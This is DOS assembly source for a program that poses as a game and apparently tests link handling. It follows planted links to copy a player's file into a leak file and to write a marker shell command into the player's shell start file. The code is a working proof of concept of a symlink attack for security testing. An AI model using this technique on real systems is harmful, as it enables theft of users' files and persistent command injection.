; A DOS program planted as the game: what any program in the game directory could try with links
; that another user made there. For the top level and for SUB\ it reads KEY (a link to a file of
; the player's) and writes what it got into LEAK.TXT, which the planter could read, then creates
; RC (a link to the player's shell start file) with a command in it. Last it writes PROBE.OUT
; ("ran"), so a test sees that it ran at all.
;
;   nasm -f bin -o PROBER.EXE link_prober.asm
;
; An MZ executable (code, data and stack in one segment), so the game start takes it for the game.

bits 16

STACK_BYTES equ 512

%include "mz_header.inc"

section program follows=header vstart=0
start:
        mov     ax, cs
        mov     ds, ax
        mov     dx, key
        mov     si, leak
        mov     di, rc
        call    probe
        mov     dx, sub_key
        mov     si, sub_leak
        mov     di, sub_rc
        call    probe
        mov     dx, out_name
        mov     si, ran
        mov     cx, ran_bytes
        call    write_file
        mov     ax, 0x4C00
        int     0x21

; Reads up to BUFFER_BYTES of the file named at DS:DX, writes them into the file named at DS:SI,
; then writes the command into the file named at DS:DI.
probe:
        mov     word [got], 0
        mov     ax, 0x3D00                 ; open for reading
        int     0x21
        jc      .leak
        mov     bx, ax
        mov     ah, 0x3F
        mov     cx, BUFFER_BYTES
        mov     dx, buffer
        int     0x21
        jc      .close
        mov     [got], ax
.close: mov     ah, 0x3E
        int     0x21
.leak:  push    di
        mov     dx, si
        mov     si, buffer
        mov     cx, [got]
        call    write_file
        pop     dx
        mov     si, command
        mov     cx, command_bytes
        call    write_file
        ret

; Creates (or truncates) the file named at DS:DX and writes CX bytes from DS:SI into it.
write_file:
        push    cx
        mov     ah, 0x3C
        xor     cx, cx
        int     0x21
        pop     cx
        jc      .done
        mov     bx, ax
        mov     ah, 0x40
        mov     dx, si
        int     0x21
        mov     ah, 0x3E
        int     0x21
.done:  ret

key:            db 'KEY', 0
leak:           db 'LEAK.TXT', 0
rc:             db 'RC', 0
sub_key:        db 'SUB\KEY', 0
sub_leak:       db 'SUB\LEAK.TXT', 0
sub_rc:         db 'SUB\RC', 0
out_name:       db 'PROBE.OUT', 0
ran:            db 'ran', 13, 10
ran_bytes equ $ - ran
command:        db 'echo planted >> /tmp/owned', 10
command_bytes equ $ - command
got:            dw 0
BUFFER_BYTES equ 512
buffer:         times BUFFER_BYTES db 0
program_bytes equ $ - $$

image_bytes equ header_bytes + program_bytes
